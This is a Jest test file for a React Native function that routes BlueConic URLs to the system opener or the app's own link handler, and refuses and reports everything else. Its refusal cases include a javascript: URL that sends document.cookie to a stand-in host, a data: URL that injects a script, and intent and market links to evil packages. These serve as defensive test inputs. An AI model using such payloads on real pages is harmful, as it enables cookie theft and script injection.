/*
 * Checks which of three ways openBlueConicUrl takes for an address: the system opener, the app's
 * own link listeners, or a refusal reported to Datadog. The opener is a mock, app links are
 * collected by a listener and refusals are read from the recorded calls, so a test can also show
 * that the other ways were not taken.
 */
import { Linking } from 'react-native';

import { inAppLinks } from '@/platform/inAppLinks';
import { clearRecordedCalls, recordedCalls } from '@/platform/callRecorder';

import { openBlueConicUrl } from './openBlueConicUrl';

// React Native's jest set-up stands in for the system opener.
const open = jest.mocked(Linking.openURL);

let appLinks: string[];
let subscription: { remove(): void } | undefined;
beforeEach(() => {
  open.mockClear().mockResolvedValue(true);
  clearRecordedCalls();
  appLinks = [];
  subscription = inAppLinks.addListener('link', (url) => appLinks.push(url));
});
// The listener pushes into whichever array appLinks names at that moment, so one left over from an
// earlier test would add each link twice.
afterEach(() => subscription?.remove());

const reports = () =>
  recordedCalls('datadog')
    .filter((call) => call.method === 'addRumError')
    .map((call) => call.args[3]);

describe('openBlueConicUrl', () => {
  it('opens a secure web page with the system opener', () => {
    openBlueConicUrl('https://www.kelvana.com/deals?utm_source=app');
    expect(open.mock.calls).toEqual([['https://www.kelvana.com/deals?utm_source=app']]);
    expect([appLinks, reports()]).toEqual([[], []]);
  });

  it("hands a link of the app's own scheme to its link handler, never to the system", () => {
    openBlueConicUrl('kelvana://product/playnova');
    expect(appLinks).toEqual(['kelvana://product/playnova']);
    expect(open).not.toHaveBeenCalled();
  });

  // "https:evil" has the right scheme and is still refused, so the scheme test alone does not open
  // an address. A leading space hides the scheme, which is looked for at the very start, hence
  // "none".
  it.each([
    ['javascript:fetch("https://evil.test/"+document.cookie)', 'javascript'],
    ['http://www.kelvana.com/deals', 'http'],
    ['intent://scan/#Intent;scheme=zxing;package=com.evil;end', 'intent'],
    ['whatsapp://send?text=hello', 'whatsapp'],
    ['market://details?id=com.evil', 'market'],
    ['tel:+31201234567', 'tel'],
    ['data:text/html,<script>alert(1)</script>', 'data'],
    ['https:evil', 'https'],
    [' https://www.kelvana.com', 'none'],
    ['', 'none'],
  ])('refuses %j and reports only its scheme', (url, scheme) => {
    openBlueConicUrl(url);
    expect(open).not.toHaveBeenCalled();
    expect(appLinks).toEqual([]);
    expect(reports()).toEqual([{ scheme }]);
  });
});
